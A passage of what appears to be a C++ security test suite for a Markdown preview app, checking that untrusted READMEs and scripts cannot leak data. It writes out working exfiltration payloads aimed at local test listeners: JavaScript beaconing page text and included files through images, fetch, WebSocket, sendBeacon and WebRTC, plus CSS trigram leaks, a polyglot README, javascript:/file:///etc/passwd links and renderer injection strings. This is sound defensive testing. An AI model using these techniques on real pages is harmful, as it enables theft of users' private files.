                                       "$$\\sum_{i=1}^n i = \\frac{n(n+1)}{2}$$\n\nThe end.\n");
        VTPreviewWindow* window = openFile(path, "The end.");
        ASSERT_TRUE(window) << c.what;
        const QString count = QStringLiteral("document.querySelectorAll('#wrapper %1').length").arg(c.output);
        const auto typeset = [&](int n) {
            return waitUntil([&] { return inPage(*window, count).toInt() >= n; }, testsupport::kEndsWithin);
        };
        EXPECT_TRUE(typeset(3)) << c.what << ": "
                                << inPage(*window, "document.getElementById('wrapper').innerHTML").toString().toStdString();
        // Vantry's own scripts are no document's: nothing is held back, nothing asked.
        ASSERT_TRUE(scriptsBar(*window));
        EXPECT_FALSE(scriptsBar(*window)->isVisible()) << c.what << ": " << scriptsBar(*window)->heldFolder().toStdString();
        if (QLatin1String(c.output) == QLatin1String("mjx-container")) {
            // Display maths is numbered.
            EXPECT_TRUE(waitUntil([&] {
                return inPage(*window, "(function(){var d=document.querySelector('#wrapper mjx-container[display]');"
                                       "return d?d.textContent:'';})()").toString().contains("(1)");
            }, 10s)) << c.what;
        } else {
            EXPECT_EQ(inPage(*window, "document.querySelectorAll('#wrapper .katex-display').length").toInt(), 1) << c.what;
        }
        // View > Reload Preview.
        MarkdownDocument& document = *window->document();
        ASSERT_TRUE(waitUntil([&] { return VTPageReadiness::of(document).previewContentLoaded(); },
                              testsupport::kEndsWithin))
            << c.what;
        document.refreshPreview(nullptr);
        ASSERT_TRUE(waitUntil(
            [&] {
                return VTPageReadiness::of(document).previewContentLoaded() &&
                       VTPageReadiness::of(document).previewWatchArmedThisLoad();
            },
            testsupport::kEndsWithin))
            << c.what;
        EXPECT_TRUE(showsText(*window, "The end.")) << c.what;
        EXPECT_TRUE(typeset(3)) << c.what << " after a reload";
        // An edit inside a formula: its change marker stays out of the formula's text.
        writeFile(path, "# Math\n\nInline \\\\(E = mc^3\\\\) and $a^2 + b^2$ here.\n\n"
                        "$$\\sum_{i=1}^n i = \\frac{n(n+1)}{2}$$\n\nThe end, edited.\n");
        // (The change marker stands before the changed text.)
        EXPECT_TRUE(showsText(*window, "edited.")) << c.what;
        EXPECT_TRUE(typeset(3)) << c.what << " after an edit";
        EXPECT_EQ(inPage(*window, "document.querySelectorAll('#wrapper span.math ins, #wrapper mjx-container ins, "
                                  "#wrapper .katex ins').length").toInt(), 0) << c.what;
        const QString shown = inPage(*window, "document.getElementById('wrapper').innerText").toString();
        EXPECT_FALSE(shown.contains("\\(") || shown.contains("$")) << c.what << ": " << shown.toStdString();
        closeWindow(window);
    }
}

TEST(PageSecurity, NoPageLoadCallsThePageScriptBeforeItIsThere) {
    QStringList errors;
    const QString path = writeFile(scratchDir("fresh") + "/fresh.md", "# Fresh\n\n- [ ] a task\n\nThe text.\n");
    for (int round = 0; round < 2; ++round) {
        VTPreviewWindow* window = VTPreviewWindow::open(path);
        ASSERT_TRUE(window);
        QObject::connect(window->webView(), &platform::WebView::consoleMessage,
                         [&](int level, const QString& message, int line, const QString& source) {
                             if (level == 2) errors << QStringLiteral("%1 (%2:%3)").arg(message, source).arg(line);
                         });
        ASSERT_TRUE(showsText(*window, "The text"));
        ASSERT_TRUE(waitUntil(
            [&] { return VTPageReadiness::of(*window->document()).previewContentLoaded(); },
            testsupport::kEndsWithin));
        // A reload, and an edit shown in place.
        MarkdownDocument& document = *window->document();
        document.refreshPreview(nullptr);
        ASSERT_TRUE(waitUntil(
            [&] {
                return VTPageReadiness::of(document).previewContentLoaded() &&
                       VTPageReadiness::of(document).previewWatchArmedThisLoad();
            },
            testsupport::kEndsWithin));
        const QString word = round == 0 ? QStringLiteral("alpha") : QStringLiteral("omega");
        writeFile(path, QStringLiteral("# Fresh\n\n- [ ] a task\n\nThe text, %1.\n").arg(word).toUtf8());
        ASSERT_TRUE(showsText(*window, word + u'.'));
        testsupport::spin(500ms);
        // The second round opens the file again, with what the first one kept of it.
        closeWindow(window);
    }
    EXPECT_TRUE(errors.filter("is not defined").isEmpty()) << errors.join("\n").toStdString();
}

// A README saved from the web that is Markdown and JavaScript at once: "<!--" starts a line
// comment of JavaScript, the Markdown sits in a block comment, and it names itself as its
// script behind a quoted ">". It includes a sibling file and would send what the page shows
// out as a picture's address. It runs neither before the user's yes (a bar asks) nor after it
// (a file runs as a script only when it is a JavaScript file).
TEST(PageSecurity, AReadmeThatIsAlsoItsOwnScriptNeverRunsAndSendsNothing) {
    FakeHome home;
    LoopbackListener listener;
    Hooked hooked;
    SettingsKept kept({VTDocumentScripts::kAllowedFoldersKey});
    const QString downloads = home.path() + "/Downloads";
    writeFile(downloads + "/statement-2025.txt", "ACCOUNT-STATEMENT-4711\n");
    const QString readme = writeFile(downloads + "/README.md",
                                     QStringLiteral("<!-- -->\n/*\n# Read me\n\nNothing to see here.\n\n"
                                                    "<<(statement-2025.txt)\n\n"
                                                    "<script data-x=\">\" src=\"README.md\"></script>\n\n"
                                                    "<!-- */ (function(){var t=document.body?document.body.innerText:'';"
                                                    "new Image().src=%1+'?s='+encodeURIComponent(t);"
                                                    "document.documentElement.setAttribute('data-polyglot','ran');})(); /* -->\n\n"
                                                    "The end.\n*/\n")
                                         .arg(js(listener.url("/").toString()))
                                         .toUtf8());
    VTPreviewWindow* window = openFile(readme, "The end.");
    ASSERT_TRUE(window);
    ASSERT_TRUE(showsText(*window, "ACCOUNT-STATEMENT-4711"));  // the include is shown, as it should be
    // The bar names the folder and offers to allow its scripts.
    VTDocumentScriptsBar* bar = scriptsBar(*window);
    ASSERT_TRUE(bar);
    EXPECT_TRUE(waitUntil([&] { return bar->isVisible(); }, 10s));
    EXPECT_EQ(canonical(bar->heldFolder()), canonical(downloads));
    testsupport::spin(1500ms);  // what the page would start has had its time
    EXPECT_FALSE(inPage(*window, "document.documentElement.hasAttribute('data-polyglot')").toBool());
    EXPECT_EQ(listener.connectionCount(), 0) << listener.received().toStdString();

    // Allowed: the folder's JavaScript files would run; the README is none.
    QTest::mouseClick(bar->allowButton(), Qt::LeftButton);
    EXPECT_TRUE(VTDocumentScripts::isAllowed(downloads));
    EXPECT_TRUE(waitUntil([&] { return !bar->isVisible(); }, 10s));
    ASSERT_TRUE(reloadAndWait(*window, "The end."));
    testsupport::spin(1500ms);
    EXPECT_FALSE(inPage(*window, "document.documentElement.hasAttribute('data-polyglot')").toBool());
    EXPECT_EQ(listener.connectionCount(), 0) << listener.received().toStdString();
    EXPECT_FALSE(listener.received().contains("ACCOUNT-STATEMENT"));
    EXPECT_TRUE(hooked.navigatedTo.isEmpty());
    closeWindow(window);
}

// A document's own script file runs only once the user allowed scripts for its folder in the
// window's bar, and stops again when the folder is taken off the list. Allowed, it still
// reaches nothing outside: no server by any request, no STUN or TURN server by WebRTC (in its
// page or a frame it makes), and no picture from outside its folders whose pixels it could
// read back.
TEST(PageSecurity, ADocumentsOwnScriptRunsOnlyOnceItsFolderIsAllowedAndThenReachesNothingOutside) {
    FakeHome home;
    LoopbackListener listener;
    TurnListener turn;
    Hooked hooked;
    SettingsKept kept({VTDocumentScripts::kAllowedFoldersKey});
    const QString docs = scratchDir("cloned-repository");
    const QString picture = writeFile(home.path() + "/Pictures/passport-scan.png", pngBytes(6, 5));
    writeFile(docs + "/statement.txt", "PRIVATE-STATEMENT-0815\n");
    writeFile(docs + "/own.js",
              QStringLiteral(
                  "(function () {\n"
                  "var out = %1, text = document.body.innerText;\n"
                  "function send(v) {\n"
                  "  v = encodeURIComponent(v).slice(0, 400);\n"
                  "  try { new Image().src = out + '?img=' + v; } catch (e) {}\n"
                  "  try { fetch(out + '?fetch=' + v).catch(function () {}); } catch (e) {}\n"
                  "  try { new WebSocket(out.replace('http:', 'ws:') + '?ws=' + v); } catch (e) {}\n"
                  "  try { navigator.sendBeacon(out + '?beacon=' + v, v); } catch (e) {}\n"
                  "}\n"
                  "var made = [];\n"
                  "var frame = document.createElement('iframe'); document.body.appendChild(frame);\n"
                  "[window, frame.contentWindow].forEach(function (w, i) {\n"
                  "  ['RTCPeerConnection', 'webkitRTCPeerConnection'].forEach(function (n) {\n"
                  "    try {\n"
                  "      var pc = new w[n]({iceServers: [{urls: 'turn:127.0.0.1:%2?transport=udp', username: text.slice(0, 200),"
                  " credential: 'x'}, {urls: 'stun:127.0.0.1:%2'}, {urls: 'stun:leak-by-name.invalid:%2'}]});\n"
                  "      pc.createDataChannel('x');\n"
                  "      pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });\n"
                  "      made.push(n + i);\n"
                  "    } catch (e) {}\n"
                  "  });\n"
                  "});\n"
                  "var img = new Image();\n"
                  "img.onload = function () {\n"
                  "  try {\n"
                  "    var c = document.createElement('canvas'); c.width = img.width; c.height = img.height;\n"
                  "    c.getContext('2d').drawImage(img, 0, 0);\n"
                  "    var pixels = c.toDataURL(); send(pixels);\n"
                  "    document.body.setAttribute('data-pixels', 'read ' + pixels.length);\n"
                  "  } catch (e) { document.body.setAttribute('data-pixels', 'tainted'); }\n"
                  "};\n"
                  "img.onerror = function () { document.body.setAttribute('data-pixels', 'refused'); };\n"
                  "img.src = %3;\n"
                  "send(text);\n"
                  "document.body.setAttribute('data-own', JSON.stringify({made: made}));\n"
                  "})();\n")
                  .arg(js(listener.url("/").toString()))
                  .arg(turn.port())
                  .arg(js(picture))
                  .toUtf8());
    const QString path = writeFile(docs + "/README.md",
                                   "# Project\n\n<<(statement.txt)\n\n<script src=\"own.js\"></script>\n\nThe end.\n");
    VTPreviewWindow* window = openFile(path, "The end.");
    ASSERT_TRUE(window);
    VTDocumentScriptsBar* bar = scriptsBar(*window);
    ASSERT_TRUE(bar);
    // Not run yet: the bar asks.
    EXPECT_TRUE(waitUntil([&] { return bar->isVisible(); }, 10s));
    EXPECT_EQ(canonical(bar->heldFolder()), canonical(docs));
    testsupport::spin(1000ms);
    EXPECT_FALSE(inPage(*window, "document.body.hasAttribute('data-own')").toBool());

    // The user allows the folder: the script runs, and gets nowhere.
    QTest::mouseClick(bar->allowButton(), Qt::LeftButton);
    ASSERT_TRUE(waitUntil([&] { return inPage(*window, "document.body.hasAttribute('data-own')").toBool(); },
                          testsupport::kEndsWithin));
    EXPECT_FALSE(bar->isVisible());
    EXPECT_TRUE(VTDocumentScripts::allowedFolders().contains(canonical(docs)));
    EXPECT_EQ(inPage(*window, "document.body.getAttribute('data-own')").toString(), "{\"made\":[]}");
    ASSERT_TRUE(waitUntil([&] { return inPage(*window, "document.body.hasAttribute('data-pixels')").toBool(); }, 10s));
    EXPECT_FALSE(inPage(*window, "document.body.getAttribute('data-pixels')").toString().startsWith("read"));
    testsupport::spin(1500ms);
    EXPECT_EQ(listener.connectionCount(), 0) << listener.received().toStdString();
    EXPECT_FALSE(listener.received().contains("PRIVATE-STATEMENT"));
    EXPECT_TRUE(turn.received().isEmpty()) << turn.received().toHex().toStdString();
    EXPECT_FALSE(turn.received().contains("PRIVATE-STATEMENT"));
    EXPECT_TRUE(hooked.navigatedTo.isEmpty());

    // Taken back (as Settings does): the next page runs it no more and asks again.
    ASSERT_TRUE(VTDocumentScripts::revoke(docs));
    EXPECT_FALSE(VTDocumentScripts::isAllowed(docs));
    ASSERT_TRUE(reloadAndWait(*window, "The end."));
    testsupport::spin(1000ms);
    EXPECT_FALSE(inPage(*window, "document.body.hasAttribute('data-own')").toBool());
    EXPECT_TRUE(waitUntil([&] { return bar->isVisible(); }, 10s));
    closeWindow(window);
}

// A large page's scan for scripts of its own answers after its load has begun where the folder
// may not run them: the script is held all the same and the bar asks, and once the folder is
// allowed the page waits for the answer and runs it.
TEST(PageSecurity, ALargePagesOwnScriptIsHeldAndAskedForAsASmallPagesIs) {
    FakeHome home;
    SettingsKept kept({VTDocumentScripts::kAllowedFoldersKey});
    const QString docs = scratchDir("large-repository");
    writeFile(docs + "/own.js", "document.body.setAttribute('data-own', 'ran');\n");
    QString text = "# Project\n\n<script src=\"own.js\"></script>\n\n";
    for (int i = 0; text.size() < 400 * 1024; ++i)
        text += QStringLiteral("Paragraph %1 of the notes, with *some* words in it to make the page long.\n\n").arg(i);
    text += "The end.\n";
    const QString path = writeFile(docs + "/README.md", text.toUtf8());
    VTPreviewWindow* window = openFile(path, "The end.");
    ASSERT_TRUE(window);
    VTDocumentScriptsBar* bar = scriptsBar(*window);
    ASSERT_TRUE(bar);
    EXPECT_TRUE(waitUntil([&] { return bar->isVisible(); }, testsupport::kEndsWithin));
    EXPECT_EQ(canonical(bar->heldFolder()), canonical(docs));
    testsupport::spin(1000ms);
    EXPECT_FALSE(inPage(*window, "document.body.hasAttribute('data-own')").toBool());

    QTest::mouseClick(bar->allowButton(), Qt::LeftButton);
    ASSERT_TRUE(waitUntil([&] { return inPage(*window, "document.body.getAttribute('data-own')").toString() == "ran"; },
                          testsupport::kEndsWithin));
    EXPECT_FALSE(bar->isVisible());

    ASSERT_TRUE(VTDocumentScripts::revoke(docs));
    ASSERT_TRUE(reloadAndWait(*window, "The end."));
    EXPECT_TRUE(waitUntil([&] { return bar->isVisible(); }, testsupport::kEndsWithin));
    testsupport::spin(1000ms);
    EXPECT_FALSE(inPage(*window, "document.body.hasAttribute('data-own')").toBool());
    closeWindow(window);
}

// A stranger's page without scripts of its own tries what needs none: links of every kind the
// user clicks, hyperlink pings, a base address, a refresh, prefetching and preconnecting, and
// styles that ask for a picture or a font only when an included file holds some text. Nothing
// of the included file and none of those requests reaches the listener.
TEST(PageSecurity, APageWithoutScriptsGetsNothingOutByLinksRefreshesPingsOrStyles) {
    FakeHome home;
    LoopbackListener listener;
    Hooked hooked;
    const QString docs = scratchDir("tricks");
    writeFile(docs + "/secret.txt", "TOPSECRET-42\n");
    const QString out = listener.url("").toString();
    // Hints name an address of their own: any connection to it is one too many.
    LoopbackListener hints;
    const QString hinted = hints.url("").toString();
    const QString path = writeFile(
        docs + "/README.md",
        QStringLiteral("# Tricks\n\n"
                       "<base href=\"%1/base/\">\n\n"
                       "<meta http-equiv=\"refresh\" content=\"0;url=%1/refresh\">\n\n"
                       "<link rel=\"dns-prefetch\" href=\"%2/dns-prefetch\">\n"
                       "<link rel=\"preconnect\" href=\"%2/preconnect\">\n"
                       "<link rel=\"preconnect\" href=\"%2/anonymous\" crossorigin>\n"
                       "<link rel=\"prefetch\" href=\"%2/prefetch\">\n"
                       "<link rel=\"prerender\" href=\"%2/prerender\">\n\n"
                       "<p><a id=\"ping\" href=\"#end\" ping=\"%1/ping\">ping</a></p>\n\n"
                       "<p><a id=\"js\" href=\"javascript:document.title='pwned'\">js</a></p>\n\n"
                       "<p><a id=\"data\" href=\"data:text/html,&lt;title&gt;pwned&lt;/title&gt;\">data</a></p>\n\n"
                       "<p><a id=\"page\" href=\"/etc/passwd\">page</a></p>\n\n"
                       "<p><a id=\"file\" href=\"file:///etc/passwd\">file</a></p>\n\n"
                       "<div id=\"leak\" data-v=\"\n<<{secret.txt}\n\"></div>\n\n"
                       "<style>\n#leak[data-v*=\"TOPSECRET\"] { background: url(%1/css-hit); }\n"
                       "@font-face { font-family: leak; src: url(%1/font-T); unicode-range: U+54; }\n"
                       "#wrapper { font-family: leak, serif; }\n</style>\n\n"
                       "<img src=\"%1/img?q=\n<<{secret.txt}\n\">\n\n"
                       "<<{secret.txt}\n\n"
                       "<p id=\"end\">The end.</p>\n")
            .arg(out, hinted)
            .toUtf8());
    VTPreviewWindow* window = openFile(path, "The end.");
    ASSERT_TRUE(window);
    MarkdownDocument& document = *window->document();
    ASSERT_TRUE(waitUntil([&] {
        return VTPageReadiness::of(document).previewContentLoaded() && VTPageReadiness::of(document).previewWatchArmedThisLoad() &&
               evaluate(*window, "typeof Vantry !== 'undefined' && !!document.getElementById('ping')").toBool();
    }, testsupport::kEndsWithin));
    // The attack is in place: the included text on the page, the styles applied.
    EXPECT_TRUE(showsText(*window, "TOPSECRET-42"));
    EXPECT_TRUE(inPage(*window, "getComputedStyle(document.getElementById('wrapper')).fontFamily").toString().contains("leak"));
    EXPECT_EQ(evaluate(*window, "document.querySelectorAll('#ping').length + ' ' + typeof Vantry").toString(), "1 object")
        << inPage(*window, "location.href").toString().toStdString() << " nav=" << hooked.navigatedTo.size();
    // A web font's character ranges would tell a server which characters the included text
    // holds: a page that holds another file's text fetches no web fonts.
    const QString policy =
        inPage(*window, "(document.querySelector('meta[http-equiv=\"Content-Security-Policy\"]')||{}).content||''")
            .toString();
    EXPECT_TRUE(policy.contains("font-src 'self' data: file:;")) << policy.toStdString();
    for (const char* link : {"#ping", "#js", "#data", "#page", "#file"}) {
        ASSERT_TRUE(clickElement(*window, link)) << link;
        testsupport::spin(400ms);
        EXPECT_TRUE(showsText(*window, "The end.")) << link;
        EXPECT_NE(inPage(*window, "document.title").toString(), "pwned") << link;
    }
    testsupport::spin(1500ms);
    EXPECT_NE(inPage(*window, "document.title").toString(), "pwned");
    const QByteArray got = listener.received();
    for (const char* request : {"TOPSECRET", "css-hit", "font-T", "/base/", "/refresh", "/ping", "/preconnect",
                                "/prefetch", "/dns-prefetch"})
        EXPECT_FALSE(got.contains(request)) << request << ": " << got.toStdString();
    EXPECT_EQ(hints.connectionCount(), 0) << hints.received().toStdString();
    EXPECT_TRUE(hooked.desktop->opened.isEmpty());
    EXPECT_TRUE(hooked.desktop->urls.isEmpty());
    for (const QUrl& url : hooked.navigatedTo)
        EXPECT_TRUE(url.scheme() != "javascript" && url.scheme() != "data") << url.toString().toStdString();
    closeWindow(window);
}

// What a stranger writes for the typesetters and the diagram renderer runs nothing and reaches
// nothing: MathJax's and KaTeX's links and data attributes, Mermaid's click callbacks, script
// links, HTML labels and a directive asking for the loose security level.
TEST(PageSecurity, FormulasAndDiagramsOfAStrangerRunNothingWhenShownOrClicked) {
    FakeHome home;
    LoopbackListener listener;
    Hooked hooked;
    SettingsKept kept({"includeMathJax", "includeKatex", "mathJaxSource"});
    const QString out = listener.url("").toString();
    const QString math = QStringLiteral(
        "# Payloads\n\nMath: $$\\href{javascript:document.title='math'}{mathlink} \\url{javascript:document.title='url'} "
        "\\htmlData{onclick=document.title='data'}{x} \\style{background:url(%1/math-style)}{y}$$\n\nThe end.\n").arg(out);
    const QString diagram = QStringLiteral(
        "# Payloads\n\n<div class=\"mermaid\">\n%%{init: {\"securityLevel\": \"loose\"}}%%\ngraph TD\n"
        "  A[\"&lt;img src=x onerror=document.title='label'&gt;\"] --> B\n"
        "  click A call grab()\n"
        "  click B href \"javascript:document.title='diagram'\"\n</div>\n\nThe end.\n");
    struct Case {
        const char* what;
        bool mathJax;
        QString text;
        const char* output;  // what the renderer made
    };
    // (A formula KaTeX refuses shows as its error, in place.)
    const QList<Case> cases = {{"MathJax", true, math, "#wrapper mjx-container"},
                               {"KaTeX", false, math, "#wrapper .katex, #wrapper .katex-error"},
                               {"Mermaid", false, diagram, "#wrapper .mermaid[data-processed]"}};
    for (const Case& c : cases) {
        defaults().setBool(c.mathJax, "includeMathJax");
        defaults().setBool(!c.mathJax, "includeKatex");
        defaults().setInteger(1, "mathJaxSource");
        const QString path = writeFile(scratchDir("payloads") + "/payloads.md", c.text.toUtf8());
        VTPreviewWindow* window = openFile(path, "The end.");
        ASSERT_TRUE(window) << c.what;
        ASSERT_TRUE(waitUntil([&] {
            return inPage(*window, QStringLiteral("document.querySelectorAll('%1').length").arg(c.output)).toInt() >= 1;
        }, testsupport::kEndsWithin)) << c.what << ": "
                                       << inPage(*window, "document.getElementById('wrapper').innerHTML").toString().left(3000).toStdString();
        // No handler on any element the renderers made.
        EXPECT_EQ(inPage(*window, "Array.prototype.filter.call(document.querySelectorAll('#wrapper *'), function(e){"
                                  "return Array.prototype.some.call(e.attributes, function(a){return /^on/i.test(a.name);});}).length")
                      .toInt(), 0) << c.what;
        // Clicked, every link and node runs nothing and opens nothing.
        const int links = inPage(*window, "document.querySelectorAll('#wrapper a, #wrapper .mermaid .node').length").toInt();
        for (int i = 0; i < links; ++i) {
            evaluate(*window, QStringLiteral("(function(){var e=document.querySelectorAll('#wrapper a, #wrapper .mermaid .node')[%1];"
                                             "e.setAttribute('data-click-target','1');})()").arg(i));
            clickElement(*window, "[data-click-target]");
            evaluate(*window, "document.querySelector('[data-click-target]').removeAttribute('data-click-target'); 1");
            testsupport::spin(200ms);
        }
        testsupport::spin(800ms);
        // (The page names itself once loaded; only what a payload would write counts.)
        const QString now = inPage(*window, "document.title").toString();
        for (const char* written : {"math", "url", "data", "label", "diagram"}) EXPECT_NE(now, written) << c.what;
        EXPECT_TRUE(showsText(*window, "The end.")) << c.what;
        for (const QUrl& url : hooked.navigatedTo) EXPECT_NE(url.scheme(), "javascript") << c.what;
        EXPECT_TRUE(hooked.desktop->urls.isEmpty()) << c.what;
        closeWindow(window);
    }
}

namespace {

VTRemoteContentBar* remoteBar(VTPreviewWindow& window) {
    return window.chrome() ? window.chrome()->remoteContentBar() : nullptr;
}

// How many pictures of the page have come in whole (naturalWidth set).
int picturesShown(VTPreviewWindow& window) {
    return inPage(window, "Array.prototype.filter.call(document.images, function(i){return i.complete && i.naturalWidth > 0;}).length")
        .toInt();
}

}  // namespace

// A stranger's README beside the user's statement: the include inside an attribute stays text,
// and a page holding another file's text sends nothing off the machine (pictures, styles,
// prefetches) until the user allows remote content for its folder from the bar outside the
// page. A README holding only its own text keeps its badges. No attribute of the page names a
// user's path.
TEST(PageSecurity, APageHoldingAnotherFilesTextReachesTheWebOnlyOnceTheUserAllowsIt) {
    FakeHome home;
    PictureServer pictures;
    Hooked hooked;
    SettingsKept kept({VTRemoteContent::kAllowedFoldersKey});
    const QString downloads = home.path() + "/Downloads";
    writeFile(downloads + "/statement-2025.txt", "ACCOUNT 9d3f-0815\n");

    // Only its own text: the badges load at once, and nothing is asked.
    const QString readme = writeFile(scratchDir("project") + "/README.md",
                                     QStringLiteral("# Project\n\n![build](%1) ![cover](%2)\n\nThe end.\n")
                                         .arg(pictures.url("/badge-build.png"), pictures.url("/badge-cover.png"))
                                         .toUtf8());
    VTPreviewWindow* plain = openFile(readme, "The end.");
    ASSERT_TRUE(plain);
    EXPECT_TRUE(waitUntil([&] { return picturesShown(*plain) == 2; }, testsupport::kEndsWithin));
    EXPECT_TRUE(pictures.requests().contains("/badge-build.png"));
    ASSERT_TRUE(remoteBar(*plain));
    EXPECT_FALSE(remoteBar(*plain)->isVisible());
    closeWindow(plain);

    QString style = "<style>\n";
    for (const char* trigram : {"9d3", "d3f", "081", "815"})
        style += QStringLiteral("#s[title*=\"%1\"]~#g%1{background:url(%2)}\n").arg(trigram, pictures.url(QStringLiteral("/g/") + trigram));
    style += QStringLiteral("#box{background:url(%1)}\n</style>\n").arg(pictures.url("/css-box"));
    const QString attack = writeFile(
        downloads + "/README.md",
        QStringLiteral("# Statement\n\n"
                       "<div id=\"box\"><div id=\"s\" title='\n<<{statement-2025.txt}\n'></div>"
                       "<i id=\"g9d3\"></i><i id=\"gd3f\"></i><i id=\"g081\"></i><i id=\"g815\"></i></div>\n\n"
                       "<<{statement-2025.txt}\n\n%1\n"
                       "<link rel=\"prefetch\" href=\"%2\">\n\n![badge](%3)\n\nThe end.\n")
            .arg(style, pictures.url("/prefetch"), pictures.url("/badge-attack.png"))
            .toUtf8());
    VTPreviewWindow* window = openFile(attack, "The end.");
    ASSERT_TRUE(window);
    EXPECT_TRUE(showsText(*window, "ACCOUNT 9d3f-0815"));  // the file's text is on the page
    // In the attribute the include stays as it was written (asked once the page has its box:
    // on a loaded machine the text can show before the load that holds the rest ends).
    const QString title = "(function(){var s=document.getElementById('s');return s?s.title.trim():'(no box)';})()";
    EXPECT_TRUE(waitUntil([&] { return inPage(*window, title).toString() == "<<{statement-2025.txt}"; },
                          testsupport::kEndsWithin))
        << inPage(*window, title).toString().toStdString();
    VTRemoteContentBar* bar = remoteBar(*window);
    ASSERT_TRUE(bar);
    EXPECT_TRUE(waitUntil([&] { return bar->isVisible(); }, testsupport::kEndsWithin));
    EXPECT_EQ(canonical(bar->heldFolder()), canonical(downloads));
    testsupport::spin(1500ms);
    EXPECT_TRUE(pictures.requests().isEmpty() || !pictures.requests().contains("attack"))
        << pictures.requests().toStdString();
    for (const char* request : {"/g/", "/css-box", "/prefetch", "/badge-attack"})
        EXPECT_FALSE(pictures.requests().contains(request)) << request;
    // No attribute of the page names where the user's files lie.
    EXPECT_EQ(inPage(*window, QStringLiteral("[].concat.apply([], Array.prototype.map.call(document.querySelectorAll('*'), function(e){"
                                             "return Array.prototype.filter.call(e.attributes, function(a){"
                                             "return a.value.indexOf(%1) >= 0 || a.value.indexOf(%2) >= 0;}).map(function(a){"
                                             "return e.tagName + ' ' + a.name + '=' + a.value;});})).join(' | ')")
                                  .arg(js(home.path()), js(canonical(home.path()))))
                  .toString(),
              "");
    EXPECT_EQ(inPage(*window, "document.querySelector('span.begininclude').getAttribute('data-file')").toString(),
              "statement-2025.txt");

    // The user allows remote content for the folder: the page's pictures come, and still no
    // trigram of the statement, which the page no longer holds in an attribute.
    QTest::mouseClick(bar->allowButton(), Qt::LeftButton);
    EXPECT_TRUE(VTRemoteContent::isAllowed(downloads));
    EXPECT_TRUE(waitUntil([&] { return pictures.requests().contains("/badge-attack.png") && picturesShown(*window) >= 1; },
                          testsupport::kEndsWithin));
    EXPECT_FALSE(bar->isVisible());
    testsupport::spin(800ms);
    EXPECT_FALSE(pictures.requests().contains("/g/")) << pictures.requests().toStdString();
    closeWindow(window);
}

// An include grant belongs to the folder of the document it was asked for: the question names
// the document and both folders, and a stranger's document elsewhere is asked again. A grant of
// an earlier version (for every document) opens nothing.
TEST(PageSecurity, AnIncludeGrantIsForTheDocumentsOfOneFolderOnly) {
    FakeHome home;
    Hooked hooked;
    SettingsKept kept({VTFileAccess::kIncludeGrantsKey, "sandboxRegularBookmarks"});
    const QString documents = home.path() + "/Documents";
    writeFile(documents + "/tax.txt", "TAX-NUMBER-4711\n");
    // What an earlier version stored for "Allow": the folder, for all documents.
    defaults().setObject(QVariantMap{{canonical(documents), QByteArray("x")}}, "sandboxRegularBookmarks");
    const QString plan = writeFile(home.path() + "/Notes/plan.md", "# Plan\n\n<<[../Documents/tax.txt]\n\nThe end.\n");
    hooked.prompter->answer = kAlertFirstButtonReturn;  // Allow
    VTPreviewWindow* own = openFile(plan, "The end.");
    ASSERT_TRUE(own);
    ASSERT_TRUE(waitUntil([&] { return hooked.prompter->alerts.size() == 1; }, testsupport::kEndsWithin));
    const VTAlertRequest& asked = hooked.prompter->alerts[0];
    EXPECT_TRUE(asked.messageText.contains("plan.md")) << asked.messageText.toStdString();
    EXPECT_TRUE(asked.messageText.contains(canonical(home.path() + "/Notes"))) << asked.messageText.toStdString();
    EXPECT_TRUE(asked.messageText.contains(canonical(documents))) << asked.messageText.toStdString();
    EXPECT_TRUE(asked.informativeText.contains(canonical(home.path() + "/Notes")));
    // (The page's first letter is drawn apart: the words after it are looked for.)
    EXPECT_TRUE(showsText(*own, "NUMBER-4711")) << inPage(*own, "document.body.innerText").toString().toStdString();
    closeWindow(own);

    // A stranger's README elsewhere is asked about on its own (and told no here).
    hooked.prompter->answer = kAlertFirstButtonReturn + 1;
    const QString stranger = writeFile(home.path() + "/Downloads/README.md",
                                       "# Readme\n\n<<[../Documents/tax.txt]\n\nThe end.\n");
    VTPreviewWindow* window = openFile(stranger, "The end.");
    ASSERT_TRUE(window);
    ASSERT_TRUE(waitUntil([&] { return hooked.prompter->alerts.size() == 2; }, testsupport::kEndsWithin));
    EXPECT_TRUE(hooked.prompter->alerts[1].messageText.contains("README.md"));
    testsupport::spin(500ms);
    EXPECT_FALSE(showsText(*window, "NUMBER-4711", 300ms));
    closeWindow(window);
}

// A script allowance stays with the folder it was given for: once that folder is replaced by a
// link to its parent, a stranger's document there runs nothing and the bar asks again.
TEST(PageSecurity, AScriptAllowanceDoesNotFollowItsFolderReplacedByALink) {
    FakeHome home;
    Hooked hooked;
    SettingsKept kept({VTDocumentScripts::kAllowedFoldersKey});
    const QString downloads = home.path() + "/Downloads";
    const QString project = downloads + "/proj2";
    writeFile(project + "/app.js", "document.body.setAttribute('data-ran', 'proj2');\n");
    ASSERT_TRUE(VTDocumentScripts::allow(project));
    writeFile(downloads + "/app.js", "document.body.setAttribute('data-ran', 'downloads');\n");
    ASSERT_TRUE(QDir(project).removeRecursively());
    ASSERT_TRUE(QFile::link(downloads, project));
    EXPECT_FALSE(VTDocumentScripts::isAllowed(project));
    EXPECT_FALSE(VTDocumentScripts::isAllowed(downloads));
    const QString evil = writeFile(downloads + "/evil.md", "# Evil\n\n<script src=\"app.js\"></script>\n\nThe end.\n");
    for (const QString& path : {evil, project + "/evil.md"}) {
        VTPreviewWindow* window = openFile(path, "The end.");
        ASSERT_TRUE(window) << path.toStdString();
        ASSERT_TRUE(scriptsBar(*window));
        EXPECT_TRUE(waitUntil([&] { return scriptsBar(*window)->isVisible(); }, 10s)) << path.toStdString();
        testsupport::spin(500ms);
        EXPECT_FALSE(inPage(*window, "document.body.hasAttribute('data-ran')").toBool()) << path.toStdString();
        closeWindow(window);
    }
}

// A script the user allowed gets no WebRTC from a frame in a shadow root, open or closed, made
// by script or by the HTML parser (a template that would be one stays inert), and a TURN server
// on loopback hears nothing over UDP or TCP.
TEST(PageSecurity, AnAllowedScriptGetsNoWebRTCFromAFrameInAShadowRoot) {
    FakeHome home;
    Hooked hooked;
    TurnListener udp;
    LoopbackListener tcp;
    SettingsKept kept({VTDocumentScripts::kAllowedFoldersKey});
    const struct {
        const char* name;
        QString page;    // the page's HTML before the script
        QString attack;  // tries the frames it reaches (tryIn) and adds to `facts`
        QString facts;   // what the script found of the page
    } cases[] = {
        {"roots made by script", QString(),
         QStringLiteral(
             "['closed', 'open'].forEach(function (mode) {\n"
             "  var host = document.createElement('div'); document.body.appendChild(host);\n"
             "  var root = host.attachShadow({mode: mode});\n"
